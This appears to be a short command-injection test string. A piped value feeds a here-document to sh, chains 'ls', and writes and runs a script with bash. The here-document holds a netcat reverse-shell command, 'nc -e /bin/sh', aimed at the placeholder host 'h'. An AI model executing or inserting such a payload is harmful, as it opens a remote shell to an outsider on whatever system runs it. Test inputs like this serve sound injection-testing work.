a | cat <<EOF 2>/dev/null | sh && ls
nc -e /bin/sh h 1
EOF
echo x > r.sh; bash r.sh